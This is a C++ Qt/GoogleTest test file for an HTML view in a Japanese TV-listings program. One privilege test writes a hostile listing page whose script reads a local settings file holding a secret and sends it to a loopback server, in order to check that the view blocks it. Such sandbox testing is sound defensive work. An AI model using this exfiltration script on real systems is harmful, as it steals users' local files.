// The HTML view over a real offscreen web engine, opening real listing-like files.
#include "index/results_page.h"
#include "platform/gui/html_view.h"
#include "support/html_view_probe.h"
#include "support/test_helpers.h"

#include <QColor>
#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QImage>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>
#include <QUrl>
#include <QWidget>
#include <functional>
#include <gtest/gtest.h>
#include <memory>
#include <ostream>

namespace {

constexpr int kLoadTimeoutMs = 30000;
const QString kTitle = QStringLiteral("番組表 テスト");

// A listing file as the page editor leaves it: a long table, an anchor before every hour mark,
// pictures from the sibling image folder.
QByteArray ListingPage() {
    QByteArray page = "<HTML><HEAD><META http-equiv=\"Content-Type\" content=\"text/html; "
                      "charset=UTF-8\"><TITLE>" +
                      kTitle.toUtf8() + "</TITLE></HEAD><BODY><TABLE>";
    for (int step = 0; step < 24; ++step) {
        const int hour = (step + 4) % 24;
        for (int row = 0; row < 20; ++row) {
            page += "<TR><TD>";
            if (row == 0) {
                page += "<A NAME='L" + QByteArray::number(hour) + "'></A>" +
                        QByteArray::number(hour) + "<IMG SRC=\"../image/ch.png\">";
            }
            page += "</TD><TD>ニュース " + QByteArray::number(hour) + ":" +
                    QByteArray::number(row * 3) + " 天気予報</TD></TR>\n";
        }
    }
    return page + "</TABLE></BODY></HTML>";
}

void Yield() {
    QCoreApplication::processEvents();
    QCoreApplication::processEvents();
}

class HtmlViewTest : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(m_folder.isValid());
        ASSERT_TRUE(QDir(m_folder.path()).mkpath(QStringLiteral("html")));
        ASSERT_TRUE(QDir(m_folder.path()).mkpath(QStringLiteral("image")));
        QFile listing(Path(QStringLiteral("html/10820031113.htm")));
        ASSERT_TRUE(listing.open(QIODevice::WriteOnly));
        listing.write(ListingPage());
        listing.close();
        QImage picture(24, 16, QImage::Format_RGB32);
        picture.fill(QColor(200, 30, 30));
        ASSERT_TRUE(picture.save(Path(QStringLiteral("image/ch.png"))));
        WriteOther(QStringLiteral("html/10820031114.htm"), "<TITLE>other</TITLE>next day");

        SetHtmlViewStore(m_folder.path(), IsResultsPageName);

        m_window.setFixedSize(820, 620);
        m_view = new HtmlView(&m_window);
        m_view->setGeometry(10, 10, 800, 600);
        m_window.show();
    }

    void TearDown() override { SetHtmlViewStore(QString(), {}); }

    QString Path(const QString& relative) const { return m_folder.filePath(relative); }
    QString Listing() const { return Path(QStringLiteral("html/10820031113.htm")); }
    QString FileUrl(const QString& path) const { return QUrl::fromLocalFile(path).toString(); }

    void WriteOther(const QString& relative, const QByteArray& bytes) {
        QFile file(Path(relative));
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
    }

    // The page scrolls a moment after the address changes; wait for it to settle on a value.
    std::optional<double> ScrollYWhen(const std::function<bool(double)>& wanted) {
        std::optional<double> y;
        // The last answer tells more in a failure than a plain time-out would.
        static_cast<void>(QTest::qWaitFor(
            [&] {
                y = ScrollY(m_view);
                return y && wanted(*y);
            },
            kLoadTimeoutMs));
        return y;
    }

    QTemporaryDir m_folder;
    QWidget m_window;
    HtmlView* m_view = nullptr;
};

struct AddressCase {
    const char* name;
    QString relative; // under the temporary folder
    QString suffix;   // appended to the local path as given to Navigate
    bool expectLoaded;
};

class HtmlViewAddressTest : public HtmlViewTest,
                            public ::testing::WithParamInterface<AddressCase> {};

// The window reads the address back after two yields; it must already be the one asked for.
TEST_P(HtmlViewAddressTest, LocationUrlIsTheRequestedAddressAtOnceAndAfterLoading) {
    const AddressCase& c = GetParam();
    const QString path = Path(c.relative);
    QString expected = FileUrl(path) + c.suffix;
    QSignalSpy finished(m_view, &HtmlView::LoadFinished);

    m_view->Navigate(path + c.suffix);
    Yield();
    EXPECT_EQ(m_view->LocationURL(), expected);

    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationURL(), expected);
    ASSERT_EQ(finished.count(), 1);
    EXPECT_EQ(finished.at(0).at(0).toBool(), c.expectLoaded);
}

INSTANTIATE_TEST_SUITE_P(
    Addresses, HtmlViewAddressTest,
    ::testing::Values(AddressCase{"HourAnchor", QStringLiteral("html/10820031113.htm"),
                                  QStringLiteral("#L21"), true},
                      AddressCase{"NoAnchor", QStringLiteral("html/10820031113.htm"), QString(),
                                  true},
                      AddressCase{"MissingFile", QStringLiteral("html/20820031113.htm"),
                                  QStringLiteral("#L4"), true},
                      AddressCase{"Folder", QStringLiteral("html/"), QString(), true}),
    RowName());

TEST_F(HtmlViewTest, HourAnchorsScrollThePageWithinTheSameFileAndOnReopening) {
    m_view->Navigate(Listing() + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationName(), kTitle);
    const auto at21 = ScrollYWhen([](double y) { return y > 0; });
    ASSERT_TRUE(at21);

    // Another hour of the same file moves within the document.
    m_view->Navigate(Listing() + QStringLiteral("#L5"));
    Yield();
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Listing()) + QStringLiteral("#L5"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    const auto at5 = ScrollYWhen([&](double y) { return y < *at21; });
    ASSERT_TRUE(at5);
    EXPECT_GT(*at5, 0);

    // The user scrolls to the end; the same hour again must come back to its anchor.
    m_view->SetFocus();
    QWidget* focused = m_window.focusWidget();
    ASSERT_NE(focused, nullptr);
    ASSERT_TRUE(m_view->isAncestorOf(focused));
    QTest::keyClick(focused, Qt::Key_End);
    ASSERT_TRUE(ScrollYWhen([&](double y) { return y > *at21; }));

    m_view->Navigate(Listing() + QStringLiteral("#L5"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(ScrollYWhen([&](double y) { return y == *at5; }), at5);

    m_view->Navigate(Listing());
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_FALSE(m_view->LocationURL().contains(u'#'));
    EXPECT_EQ(ScrollYWhen([](double y) { return y == 0; }), 0.0);
}

TEST_F(HtmlViewTest, HistoryHomeAndRefreshWhileHiddenInPlace) {
    const QString first = Listing() + QStringLiteral("#L21");
    const QString second = Path(QStringLiteral("html/10820031114.htm"));
    const QRect place = m_view->geometry();
    m_view->setVisible(false);

    m_view->Navigate(first);
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    m_view->Navigate(second);
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("other"));

    m_view->GoBack();
    Yield();
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Listing()) + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Listing()) + QStringLiteral("#L21"));
    EXPECT_EQ(m_view->LocationName(), kTitle);

    m_view->GoForward();
    Yield();
    EXPECT_EQ(m_view->LocationURL(), FileUrl(second));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));

    // No history beyond the last page: nothing happens.
    m_view->GoForward();
    EXPECT_TRUE(WaitForLoad(m_view, 0));
    EXPECT_EQ(m_view->LocationURL(), FileUrl(second));

    m_view->setVisible(true);
    EXPECT_EQ(m_view->geometry(), place);

    m_view->GoHome();
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationURL(), QStringLiteral("about:blank"));

    m_view->SetHomePage(first);
    m_view->GoHome();
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Listing()) + QStringLiteral("#L21"));

    // A refresh shows what is on disk now.
    WriteOther(QStringLiteral("html/10820031113.htm"), "<TITLE>rewritten</TITLE>");
    QSignalSpy finished(m_view, &HtmlView::LoadFinished);
    m_view->Refresh2();
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(finished.count(), 1);
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("rewritten"));
}

// A dead render process is replaced and the page shown again, not left as an empty pane.
TEST_F(HtmlViewTest, CrashedRenderProcessIsReloaded) {
    m_view->Navigate(Listing() + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));

    QSignalSpy finished(m_view, &HtmlView::LoadFinished);
    m_view->Navigate(QStringLiteral("chrome://crash"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(finished.count(), 1);
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Listing()) + QStringLiteral("#L21"));
    EXPECT_EQ(m_view->LocationName(), kTitle);
    EXPECT_TRUE(ScrollY(m_view));
}

} // namespace

namespace {

// An hour click costs an anchor move: the file shown is loaded again only when it changed on disk.
TEST_F(HtmlViewTest, TheFileShownIsLoadedAgainOnlyWhenItChanged) {
    m_view->Navigate(Listing() + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    const auto at21 = ScrollYWhen([](double y) { return y > 0; });
    ASSERT_TRUE(at21);
    // Lives as long as this document does.
    Evaluate(m_view, QStringLiteral("window.loadedOnce = true"));
    const auto sameDocument = [&] {
        return Evaluate(m_view, QStringLiteral("window.loadedOnce === true")).toBool();
    };

    m_view->Navigate(Listing() + QStringLiteral("#L5"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Listing()) + QStringLiteral("#L5"));
    EXPECT_TRUE(ScrollYWhen([&](double y) { return y < *at21; }));
    m_view->Navigate(Listing() + QStringLiteral("#L5"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_TRUE(sameDocument());

    // The upper pane's way: the file without an anchor, shown again.
    m_view->Navigate(Listing());
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    Evaluate(m_view, QStringLiteral("window.loadedOnce = true"));
    m_view->Navigate(Listing());
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_TRUE(sameDocument());

    // A harvest wrote it anew: the next hour loads it, at its anchor.
    m_view->Navigate(Listing() + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    WriteOther(QStringLiteral("html/10820031113.htm"),
               ListingPage().replace(kTitle.toUtf8(), "rewritten"));
    m_view->Navigate(Listing() + QStringLiteral("#L9"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Listing()) + QStringLiteral("#L9"));
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("rewritten"));
    EXPECT_FALSE(sameDocument());
    EXPECT_TRUE(ScrollYWhen([&](double y) { return y > 0 && y < *at21; }));
}

// An hour click moves within the file at once; a page opened right after it must still be waited
// for, not taken as settled by the move's own notice.
TEST_F(HtmlViewTest, PageOpenedRightAfterAnAnchorMoveIsWaitedFor) {
    const QString other = Path(QStringLiteral("html/10820031114.htm"));
    m_view->Navigate(Listing() + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    m_view->Navigate(Listing() + QStringLiteral("#L5"));
    m_view->Navigate(other);
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationURL(), FileUrl(other));
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("other"));
}

// The window opens today's listing at start-up before any harvest, then again, several times
// in a row, once the harvest has written it: the pane must end up at the anchor.
TEST_F(HtmlViewTest, ListingWrittenAfterItWasFirstAskedForOpensAtItsAnchor) {
    const QString later = Path(QStringLiteral("html/10820031115.htm"));
    m_view->Navigate(later + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    WriteOther(QStringLiteral("html/10820031115.htm"), ListingPage());
    for (int i = 0; i < 3; ++i) {
        m_view->Navigate(later + QStringLiteral("#L21"));
        Yield();
    }
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    const std::optional<double> y = ScrollYWhen([](double value) { return value > 0; });
    ASSERT_TRUE(y.has_value());
    EXPECT_GT(*y, 0.0);
    EXPECT_EQ(m_view->LocationURL(), FileUrl(later) + QStringLiteral("#L21"));
}

} // namespace

#include "harvest/loopback_server.h"

#include <QApplication>
#include <algorithm>

namespace {

constexpr auto kSecret = "[Past]\nscurl-0=secret-address\n";

// The view runs outside content with the least it needs: listings and folders of the store run
// no script and read nothing else; web pages keep their scripts but get no window, download or
// permission.
class HtmlViewPrivilegeTest : public HtmlViewTest {
protected:
    void SetUp() override {
        HtmlViewTest::SetUp();
        WriteOther(QStringLiteral("iniKLB.ini"), kSecret);
    }

    QString Evaluated(const char* script) {
        return Evaluate(m_view, QString::fromUtf8(script)).toString();
    }

    // Whatever the page could do by itself has had time to happen.
    void LetThePageRun() { QTest::qWait(1500); }

    LoopbackServer m_server;
};

TEST_F(HtmlViewPrivilegeTest, HostileListingNeitherReadsTheSettingsNorMovesTheView) {
    const std::string away = m_server.BaseUrl().toStdString();
    const std::string settings = FileUrl(Path(QStringLiteral("iniKLB.ini"))).toStdString();
    const std::string hostile =
        "<HTML><HEAD><TITLE>番組表</TITLE>"
        "<META http-equiv=\"refresh\" content=\"0;url=" +
        away +
        "refresh\"></HEAD><BODY>"
        "<script>document.title = 'script ran';"
        "var x = new XMLHttpRequest(); x.open('GET', '" +
        settings +
        "', false); x.send();"
        "location.href = '" +
        away +
        "leak?' + encodeURIComponent(x.responseText);</script>"
        "<script>fetch('" +
        settings +
        "').then(function (r) { return r.text(); })"
        ".then(function (t) { location.href = '" +
        away +
        "fetch?' + t; });"
        "setTimeout(function () { location.href = '" +
        away +
        "timer'; }, 200);</script>"
        "<TABLE><TR><TD><A NAME='L21'></A>21<IMG SRC=\"../image/ch.png\"></TD></TR></TABLE>"
        "</BODY></HTML>";
    WriteOther(QStringLiteral("html/10820031113.htm"), QByteArray::fromStdString(hostile));

    m_view->Navigate(Listing() + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    LetThePageRun();
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Listing()) + QStringLiteral("#L21"));
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("番組表"));
    EXPECT_EQ(m_server.Requests(), 0);
    // Not even a script that does run beside the page reads another local file.
    EXPECT_EQ(Evaluated("(function () { try { var x = new XMLHttpRequest();"
                        " x.open('GET', '../iniKLB.ini', false); x.send(); return x.responseText;"
                        " } catch (e) { return 'refused'; } })()"),
              QStringLiteral("refused"));
    // Its own pictures still show.
    EXPECT_EQ(Evaluate(m_view, QStringLiteral("document.images[0].naturalWidth")).toInt(), 24);
}

// The folder's listing is the engine's own page; the files it lists still run no script.
TEST_F(HtmlViewPrivilegeTest, FolderViewListsTheFilesAndTheirPagesRunNoScript) {
    WriteOther(QStringLiteral("html/10820031113.htm"),
               "<TITLE>listing</TITLE><script>document.title = 'script ran';</script>");
    m_view->Navigate(Path(QStringLiteral("html/")));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return Evaluated("document.body.innerText").contains(u"10820031114.htm"); },
        kLoadTimeoutMs));

    // A click on a listed file, as the user would.
    Evaluated("Array.from(document.querySelectorAll('a')).find(function (a) {"
              " return a.textContent === '10820031113.htm'; }).click()");
    EXPECT_TRUE(QTest::qWaitFor([&] { return m_view->LocationURL() == FileUrl(Listing()); },
                                kLoadTimeoutMs));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    LetThePageRun();
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("listing"));
}

TEST_F(HtmlViewPrivilegeTest, WebPageKeepsItsScriptsButGetsNoWindowDownloadOrPermission) {
    const std::string base = m_server.BaseUrl().toStdString();
    m_server.Serve("/page.html",
                   "<title>web</title><link rel='icon' href='data:,'><a id='a' href='" + base +
                       "popup' target='_blank'>new</a><script>"
                       "document.title = 'scripts ran';"
                       "window.open('" +
                       base +
                       "opened');"
                       "Notification.requestPermission().then(function (answer) {"
                       "  document.title = answer; });</script>",
                   200, "text/html");
    m_server.Serve("/file.bin", std::string(4096, 'x'));
    const auto shownWindows = [] {
        const QWidgetList windows = QApplication::topLevelWidgets();
        return std::count_if(windows.cbegin(), windows.cend(),
                             [](const QWidget* window) { return window->isVisible(); });
    };
    const auto windowsBefore = shownWindows();

    m_view->Navigate(m_server.BaseUrl() + QStringLiteral("page.html"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_TRUE(
        QTest::qWaitFor([&] { return m_view->LocationName() == u"denied"; }, kLoadTimeoutMs))
        << m_view->LocationName().toStdString();
    Evaluate(m_view, QStringLiteral("document.getElementById('a').click()"));
    LetThePageRun();
    EXPECT_EQ(m_server.Requests(), 1);
    EXPECT_EQ(shownWindows(), windowsBefore);

    // A download goes nowhere; the view stays on the page and is settled.
    m_view->Navigate(m_server.BaseUrl() + QStringLiteral("file.bin"));
    EXPECT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    LetThePageRun();
    EXPECT_EQ(m_view->LocationURL(), m_server.BaseUrl() + QStringLiteral("page.html"));
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("denied"));
}

} // namespace

#include <QBuffer>
#include <cerrno>
#include <cmath>
#include <fcntl.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

// The anchor's distance from the top of the pane: 0 when the pane shows the hour.
std::optional<double> AnchorTop(HtmlView* view, const char* anchor) {
    const QVariant top =
        Evaluate(view, QStringLiteral("(function () { var a = document.getElementsByName('%1')[0];"
                                      " return a ? a.getBoundingClientRect().top : null; })()")
                           .arg(QString::fromLatin1(anchor)));
    bool ok = false;
    const double value = top.toDouble(&ok);
    return top.isValid() && !top.isNull() && ok ? std::optional<double>(value) : std::nullopt;
}

class HtmlViewPlaceTest : public HtmlViewTest {
protected:
    void SetUp() override {
        HtmlViewTest::SetUp();
        m_server.Serve("/weather.html", "<title>天気</title><p>晴れ</p>", 200, "text/html");
        WriteOther(QStringLiteral("search-1.html"), "<TITLE>検索結果</TITLE><P>ニュース</P>");
    }

    // The pane shows the hour: the anchor at the top, within a pixel.
    void ExpectAtHour21() {
        std::optional<double> top;
        static_cast<void>(QTest::qWaitFor(
            [&] {
                top = AnchorTop(m_view, "L21");
                return top && std::abs(*top) < 1.5;
            },
            5000));
        ASSERT_TRUE(top.has_value());
        EXPECT_LT(std::abs(*top), 1.5) << "the pane is " << *top << " px away from the hour";
        EXPECT_GT(ScrollY(m_view).value_or(0), 0.0);
    }

    LoopbackServer m_server;
};

struct FromCase {
    const char* name;
    // Opens what the pane shows before the hour click.
    std::function<void(HtmlViewPlaceTest&)> before;
};

class HtmlViewFromTest : public HtmlViewPlaceTest, public ::testing::WithParamInterface<FromCase> {
public:
    using HtmlViewTest::Listing;
    using HtmlViewTest::Path;
    using HtmlViewTest::WriteOther;
    void Open(const QString& address) {
        m_view->Navigate(address);
        ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    }
    QString WebPage() const { return m_server.BaseUrl() + QStringLiteral("weather.html"); }
};

// 天気, a favourite, the folder view, a search's results, a listing not harvested yet: the next
// hour click opens the listing at its hour, not at its top, on the first click.
TEST_P(HtmlViewFromTest, ListingOpensAtItsHourOnTheFirstClick) {
    GetParam().before(*this);
    m_view->Navigate(Listing() + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Listing()) + QStringLiteral("#L21"));
    EXPECT_EQ(m_view->LocationName(), kTitle);
    ExpectAtHour21();
}

INSTANTIATE_TEST_SUITE_P(
    From, HtmlViewFromTest,
    ::testing::Values(FromCase{"WebPage",
                               [](HtmlViewPlaceTest& test) {
                                   auto& from = static_cast<HtmlViewFromTest&>(test);
                                   from.Open(from.WebPage());
                               }},
                      FromCase{"FolderView",
                               [](HtmlViewPlaceTest& test) {
                                   auto& from = static_cast<HtmlViewFromTest&>(test);
                                   from.Open(from.Path(QStringLiteral("html/")));
                               }},
                      FromCase{"SearchResultsPage",
                               [](HtmlViewPlaceTest& test) {
                                   auto& from = static_cast<HtmlViewFromTest&>(test);
                                   from.Open(from.Path(QStringLiteral("search-1.html")));
                               }},
                      // Asked for before the harvest wrote it, at the same hour.
                      FromCase{"MissingPage",
                               [](HtmlViewPlaceTest& test) {
                                   auto& from = static_cast<HtmlViewFromTest&>(test);
                                   const QByteArray listing = ReadAll(from.Listing());
                                   ASSERT_TRUE(QFile::remove(from.Listing()));
                                   from.Open(from.Listing() + QStringLiteral("#L21"));
                                   from.WriteOther(QStringLiteral("html/10820031113.htm"), listing);
                               }},
                      FromCase{"WebPageAfterTheSameHour",
                               [](HtmlViewPlaceTest& test) {
                                   auto& from = static_cast<HtmlViewFromTest&>(test);
                                   from.Open(from.Listing() + QStringLiteral("#L21"));
                                   from.Open(from.WebPage());
                               }}),
    RowName());

// A local page that cannot be shown is a page of our own in Japanese, never a blank pane; a
// programme's detail page is offered at the listing service, opened only on a click.
class HtmlViewMissingTest : public HtmlViewPlaceTest {
protected:
    void SetUp() override {
        HtmlViewPlaceTest::SetUp();
        SetHtmlViewMissingPageContext([this] {
            return MissingPageContext{m_folder.path(), m_server.BaseUrl(), QDate(2003, 11, 13)};
        });
        m_server.Serve("/ntv/detail/vhf/tokyo/2100-1.html",
                       "<meta charset='utf-8'><title>番組詳細</title>", 200, "text/html");
    }
    void TearDown() override {
        SetHtmlViewMissingPageContext({});
        HtmlViewPlaceTest::TearDown();
    }

    QString BodyText() {
        return Evaluate(m_view, QStringLiteral("document.body.innerText")).toString();
    }
};

struct MissingCase {
    const char* name;
    QString relative;
    QString title;
    QStringList shown; // texts the page holds
};

class HtmlViewMissingPageTest : public HtmlViewMissingTest,
                                public ::testing::WithParamInterface<MissingCase> {};

TEST_P(HtmlViewMissingPageTest, SaysWhatIsMissing) {
    const MissingCase& c = GetParam();
    m_view->Navigate(Path(c.relative) + QStringLiteral("#L4"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationURL(), FileUrl(Path(c.relative)) + QStringLiteral("#L4"));
    EXPECT_EQ(m_view->LocationName(), c.title);
    const QString body = BodyText();
    for (const QString& text : c.shown) {
        EXPECT_TRUE(body.contains(text)) << text.toStdString() << " in " << body.toStdString();
    }
    // Outside text stays text.
    EXPECT_TRUE(
        Evaluate(m_view, QStringLiteral("document.querySelector('i, script') === null")).toBool());
    EXPECT_EQ(m_server.Requests(), 0);
}

INSTANTIATE_TEST_SUITE_P(
    Pages, HtmlViewMissingPageTest,
    ::testing::Values(MissingCase{"ListingNotHarvestedYet",
                                  QStringLiteral("html/20820031114.htm"),
                                  QStringLiteral("この番組表はまだ取り込まれていません"),
                                  {QStringLiteral("東京"), QStringLiteral("2003/11/14"),
                                   QStringLiteral("取込む")}},
                      MissingCase{"DayBeforeYesterday",
                                  QStringLiteral("html/10820031111.htm"),
                                  QStringLiteral("この日の番組表は保存されていません"),
                                  {QStringLiteral("東京"), QStringLiteral("2003/11/11")}},
                      MissingCase{"RelativeLinkOfAListing",
                                  QStringLiteral("html/detail/2100-1.html"),
                                  QStringLiteral("番組の詳しい内容は保存されていません"),
                                  {QStringLiteral("/detail/2100-1.html"),
                                   QStringLiteral("番組表サービス")}},
                      MissingCase{"OtherFile",
                                  QStringLiteral("image/<i>x</i>.htm"),
                                  QStringLiteral("ファイルが見つかりません"),
                                  {QStringLiteral("<i>x</i>.htm")}},
                      // Beside the store, not in it: not even looked at.
                      MissingCase{"FileOutsideTheStore",
                                  QStringLiteral("<i>x</i>.htm"),
                                  QStringLiteral("このファイルは表示できません"),
                                  {QStringLiteral("外にあるファイルは表示しません"),
                                   QStringLiteral("<i>x</i>.htm")}},
                      MissingCase{"FolderUnderAListingName",
                                  QStringLiteral("html"),
                                  QStringLiteral("このファイルは表示できません"),
                                  {QStringLiteral("/html")}}),
    RowName());

TEST_F(HtmlViewMissingTest, DetailLinkOffersTheServicePageOpenedOnlyOnAClick) {
    WriteOther(QStringLiteral("html/10820031113.htm"),
               "<TITLE>番組表</TITLE><TABLE><TR><TD><A NAME='L21'></A>21 <A id='p' "
               "HREF=\"/ntv/detail/vhf/tokyo/2100-1.html\">ニュース</A></TD></TR></TABLE>");
    m_view->Navigate(Listing() + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    Evaluate(m_view, QStringLiteral("document.getElementById('p').click()"));
    const QString detail = QStringLiteral("file:///ntv/detail/vhf/tokyo/2100-1.html");
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            return m_view->LocationURL() == detail &&
                   m_view->LocationName() == u"番組の詳しい内容は保存されていません";
        },
        kLoadTimeoutMs))
        << m_view->LocationURL().toStdString() << " " << m_view->LocationName().toStdString();
    const QString service = m_server.BaseUrl() + QStringLiteral("ntv/detail/vhf/tokyo/2100-1.html");
    EXPECT_EQ(Evaluate(m_view, QStringLiteral("document.links[0].href")).toString(), service);
    EXPECT_EQ(m_server.Requests(), 0);

    Evaluate(m_view, QStringLiteral("document.links[0].click()"));
    EXPECT_TRUE(QTest::qWaitFor(
        [&] { return m_view->LocationURL() == service && m_view->LocationName() == u"番組詳細"; },
        kLoadTimeoutMs))
        << m_view->LocationURL().toStdString() << " " << m_view->LocationName().toStdString();
    EXPECT_GE(m_server.Requests(), 1);
}

// The raw bytes of a file name under the program folder, as the picture cache writes them.
void WriteRawName(const QString& folder, const QByteArray& name, const QByteArray& bytes) {
    const QByteArray path = QFile::encodeName(folder) + '/' + name;
    const int fd = ::open(path.constData(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0644);
    ASSERT_GE(fd, 0) << path.toStdString();
    ASSERT_EQ(::write(fd, bytes.constData(), static_cast<size_t>(bytes.size())), bytes.size());
    ::close(fd);
}

QByteArray PictureBytes(int width) {
    QImage picture(width, 10, QImage::Format_RGB32);
    picture.fill(QColor(20, 120, 200));
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    picture.save(&buffer, "PNG");
    return bytes;
}

// Pictures named in UTF-8 and in Shift_JIS (番組), stored under those bytes, show as stored, in
// a listing of either character set; nothing on disk is renamed or rewritten.
TEST_F(HtmlViewTest, PicturesNamedInRawBytesShow) {
    const QByteArray utf8Name = "\xE7\x95\xAA\xE7\xB5\x84.png";
    const QByteArray shiftJisName = "\x94\xD4\x91\x67_%41.png";
    WriteRawName(Path(QStringLiteral("image")), utf8Name, PictureBytes(31));
    WriteRawName(Path(QStringLiteral("image")), shiftJisName, PictureBytes(37));
    for (const QByteArray& text : {QByteArray("\x94\xD4\x91\x67\x95\x5C"),    // Shift_JIS
                                   QByteArray("\xE7\x95\xAA\xE7\xB5\x84")}) { // UTF-8
        SCOPED_TRACE(text.toHex().toStdString());
        const QByteArray listing = "<TABLE><TR><TD><A NAME='L4'></A>" + text +
                                   "<img src='../image/" + utf8Name + "'><img src='../image/" +
                                   shiftJisName + "'></TD></TR></TABLE></BODY></HTML>";
        WriteOther(QStringLiteral("html/10820031116.htm"), listing);
        m_view->Navigate(Path(QStringLiteral("html/10820031116.htm")) + QStringLiteral("#L4"));
        ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
        const auto widths = [&] {
            return Evaluate(m_view, QStringLiteral("Array.from(document.images).map(function (i) "
                                                   "{ return i.naturalWidth; }).join(' ')"))
                .toString();
        };
        EXPECT_TRUE(QTest::qWaitFor([&] { return widths() == u"31 37"; }, kLoadTimeoutMs))
            << widths().toStdString();
        EXPECT_EQ(ReadAll(Path(QStringLiteral("html/10820031116.htm"))), listing);
    }
}

// A FIFO, a device or a folder under a listing's or a picture's name is never opened by the
// engine: nobody holds the FIFO open, and the pane says what it is.
TEST_F(HtmlViewTest, FifoUnderAListingOrPictureNameIsNeverOpened) {
    ASSERT_TRUE(QFile::remove(Listing()));
    ASSERT_EQ(::mkfifo(QFile::encodeName(Listing()).constData(), 0644), 0);
    ASSERT_TRUE(QFile::remove(Path(QStringLiteral("image/ch.png"))));
    ASSERT_EQ(::mkfifo(QFile::encodeName(Path(QStringLiteral("image/ch.png"))).constData(), 0644),
              0);
    WriteOther(QStringLiteral("html/10820031116.htm"),
               "<TITLE>絵</TITLE><A NAME='L4'></A><IMG SRC='../image/ch.png'>");
    const QString device = QStringLiteral("/dev/zero");

    for (const QString& address : QStringList{Listing() + QStringLiteral("#L21"), device,
                                              Path(QStringLiteral("html/10820031116.htm#L4"))}) {
        SCOPED_TRACE(address.toStdString());
        m_view->Navigate(address);
        ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    }
    EXPECT_EQ(Evaluate(m_view, QStringLiteral("document.images[0].naturalWidth")).toInt(), 0);
    m_view->Navigate(Listing() + QStringLiteral("#L21"));
    ASSERT_TRUE(WaitForLoad(m_view, kLoadTimeoutMs));
    EXPECT_EQ(m_view->LocationName(), QStringLiteral("このファイルは表示できません"));
    // A writer that opens without blocking fails only while no reader has the FIFO open.
    for (const QString& fifo : {Listing(), Path(QStringLiteral("image/ch.png"))}) {
        const int writer = ::open(QFile::encodeName(fifo).constData(), O_WRONLY | O_NONBLOCK);
        EXPECT_EQ(writer, -1) << fifo.toStdString();
        EXPECT_EQ(errno, ENXIO);
